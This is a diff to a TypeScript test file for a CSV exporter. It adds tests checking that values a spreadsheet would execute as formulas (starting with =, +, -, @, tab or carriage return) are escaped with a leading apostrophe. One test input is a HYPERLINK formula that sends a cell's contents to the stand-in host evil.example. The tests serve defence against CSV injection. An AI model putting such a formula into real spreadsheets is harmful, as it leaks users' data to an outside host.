@@ -14,6 +14,7 @@ const PRODUCTS = [
   { Nom: 'Écrou "papillon"\nlaiton', Prix: '3,25', 'a;b': 'x;y' },
   { Nom: 'Clou; 5 cm', Prix: '', 'a;b': '"' },
   { Nom: 'Ligne 1\nLigne 2\nLigne 3', Prix: '0', 'a;b': 'é, è; à' },
+  { Nom: '=HYPERLINK("http://x.example")', Prix: '-1', 'a;b': "'@x" },
 ];
 
 beforeEach(async () => {
@@ -60,5 +61,32 @@ describe('CSV files', () => {
     await mapGo();
     expect(doc().db.fields).toEqual(['Nom', 'Prix', 'a;b']);
     expect(doc().db.rows.map((p) => p.v)).toEqual(PRODUCTS);
+  });
+});
+
+describe('values a spreadsheet would run', () => {
+  const CASES: Array<[string, string]> = [
+    ['=HYPERLINK("http://evil.example/?"&A1;"Prix")', `"'=HYPERLINK(""http://evil.example/?""&A1;""Prix"")"`],
+    ['+33 1 23 45', "'+33 1 23 45"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A2)', "'@SUM(A1:A2)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', `"'\r=1+1"`],
+    ["'=already marked", "''=already marked"],
+    ['-12.50', '-12.50'],
+    ["l'été", "l'été"],
+    ["'quoted'", "'quoted'"],
+  ];
+
+  it.each(CASES)('%j is written %j', (value, written) => {
+    makeDoc([{ elements: [] }], ['Nom']);
+    doc().db.rows.push({ id: 'p', v: { Nom: value }, qty: 1 });
+    expect(dbCsv().split('\r\n')[1]).toBe(written);
+    expect(parseCsv(dbCsv())[1]).toEqual([value]);
+  });
+
+  it('field names are written the same way, and read back unchanged', () => {
+    expect(headerCsv(['=cmd', 'Prix'])).toBe("\ufeff'=cmd;Prix\r\n");
+    expect(parseCsv(headerCsv(['=cmd', 'Prix']))).toEqual([['=cmd', 'Prix']]);
   });
 });
